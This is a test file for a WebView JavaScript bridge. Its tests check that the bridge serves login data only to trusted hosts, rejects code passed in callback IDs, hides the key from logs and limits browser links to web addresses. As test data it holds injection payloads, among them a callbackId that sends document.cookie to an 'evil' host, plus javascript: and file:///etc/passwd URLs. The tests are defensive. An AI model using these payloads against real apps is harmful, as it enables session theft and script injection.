import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { VeskLogPlugin } from "../platform/log/VeskLogPlugin";
import { type BridgeUser, callbackScript, isScriptLiteral, openInBrowser, WebViewBridge } from "./WebViewBridge";

const kKey = "key-9f3b-secret";
const user: BridgeUser = { loginKey: kKey, versionName: "1.2.3", id: 1234567890123456789n, id2: 42n };

function setup(currentUrl: string, created = true) {
  const scripts: string[] = [];
  const deps = {
    trustedHosts: () => ["pages.quillory.test", "127.0.0.1"],
    user: vi.fn(() => user),
    logout: vi.fn(),
    goBack: vi.fn(),
    openExternal: vi.fn(),
    runScript: created
      ? async (s: string) => {
          scripts.push(s);
          return "null";
        }
      : null,
  };
  const bridge = new WebViewBridge(deps);
  bridge.currentUrl = currentUrl;
  const send = (name: string, message: string) =>
    bridge.channels.find((c) => c.name === name)!.onMessageReceived({ message });
  return { bridge, deps, scripts, send };
}

let logLines: string[];
beforeEach(() => {
  logLines = [];
  vi.spyOn(VeskLogPlugin.instance, "log").mockImplementation(async (_level, message) => {
    logLines.push(message);
  });
});
afterEach(() => vi.restoreAllMocks());

describe("initZunoData", () => {
  const trusted = "https://pages.quillory.test/quilloryLogout/index.html#/home";
  it.each([
    ["trusted page, numeric id", trusted, '{"callbackId":7}', "7"],
    ["trusted page, quoted id", trusted, '{"callbackId":"\\"cb-1\\""}', '"cb-1"'],
    ["trusted page, single-quoted id", trusted, `{"callbackId":"'cb'"}`, "'cb'"],
    ["another port of a trusted host", "http://127.0.0.1:8081/x", '{"callbackId":3}', "3"],
    ["untrusted host", "https://evil.example/x", '{"callbackId":7}', null],
    ["trusted name inside another host", "https://pages.quillory.test.evil.example/", '{"callbackId":7}', null],
    ["opaque page", "about:blank", '{"callbackId":7}', null],
    ["no address", "", '{"callbackId":7}', null],
    ["malformed JSON", trusted, "{callbackId:7", null],
    ["JSON that is not an object", trusted, "[7]", null],
    ["missing callbackId", trusted, '{"id":7}', null],
    ["callbackId of another type", trusted, '{"callbackId":true}', null],
    ["callbackId that is code", trusted, '{"callbackId":"0);fetch(\'//evil\'+document.cookie);(0"}', null],
  ])("%s", (_name, url, message, expectedId) => {
    const { scripts, send } = setup(url);
    send("initZunoData", message);
    if (expectedId === null) expect(scripts).toEqual([]);
    else expect(scripts).toEqual([callbackScript(expectedId, user)]);
  });

  it("answers with loginKey, versionCode, id2, id in that order, ids in decimal", () => {
    expect(callbackScript("7", user)).toBe(
      `ApiBridge.onCallback(7,{"loginKey":"${kKey}","versionCode":"1.2.3","id2":"42","id":"1234567890123456789"})`,
    );
  });

  it("answers a signed-out user with an empty key", () => {
    const { scripts, send, deps } = setup(trusted);
    deps.user.mockReturnValue({ loginKey: "", versionName: "1.0.0", id: 0n, id2: 0n });
    send("initZunoData", '{"callbackId":1}');
    expect(scripts).toEqual(['ApiBridge.onCallback(1,{"loginKey":"","versionCode":"1.0.0","id2":"0","id":"0"})']);
  });

  it("gets no answer before the web view exists", () => {
    const { deps, send } = setup(trusted, false);
    send("initZunoData", '{"callbackId":1}');
    expect(deps.user).not.toHaveBeenCalled();
  });

  it("logs the request but never the key, also when the answer fails", async () => {
    const { bridge, send } = setup(trusted);
    bridge.deps.runScript = async () => {
      throw new Error(`could not run ${callbackScript("1", user)}`);
    };
    send("initZunoData", '{"callbackId":1}');
    await new Promise((r) => setTimeout(r, 0));
    expect(logLines).toContain('initZunoData {"callbackId":1}');
    expect(logLines.length).toBeGreaterThanOrEqual(2);
    for (const line of logLines) expect(line).not.toContain(kKey);
  });
});

describe("the other channels", () => {
  it.each([
    ["https://pages.quillory.test/a", 1],
    ["https://evil.example/a", 0],
  ])("logout from %s", (url, calls) => {
    const { deps, send } = setup(url);
    send("logout", "");
    expect(deps.logout).toHaveBeenCalledTimes(calls);
  });

  it("finishWebView goes back from any page and logs the message", () => {
    const { deps, send } = setup("https://evil.example/a");
    send("finishWebView", "bye");
    expect(deps.goBack).toHaveBeenCalledTimes(1);
    expect(logLines).toContain("finishWebView bye");
  });

  it.each([
    ['{"url":"https://example.com/a"}', "https://example.com/a"],
    ['{"href":"https://example.com/a"}', null],
    ["https://example.com/a", null],
  ])("openBrowser %s", (message, expected) => {
    const { deps, send } = setup("https://evil.example/a");
    send("openBrowser", message);
    if (expected === null) expect(deps.openExternal).not.toHaveBeenCalled();
    else expect(deps.openExternal).toHaveBeenCalledWith(expected);
  });

  it.each([
    ["https://example.com/a?b=1", "https://example.com/a?b=1"],
    ["http://example.com/", "http://example.com/"],
    ["javascript:alert(1)", null],
    ["file:///etc/passwd", null],
    ["not a url", null],
  ])("the browser opens %s only when it is a web address", (url, expected) => {
    const open = vi.fn();
    openInBrowser(url, { open });
    if (expected === null) expect(open).not.toHaveBeenCalled();
    else expect(open).toHaveBeenCalledWith(expected, "_blank", "noopener");
  });
});

it.each([
  ["7", true],
  ["-1.5", true],
  ['"a b"', true],
  ["'a'", true],
  ['"a"+x+"b"', false],
  ["'a');x('", false],
  ["x", false],
  ["", false],
])("script literal %s → %s", (text, expected) => {
  expect(isScriptLiteral(text)).toBe(expected);
});
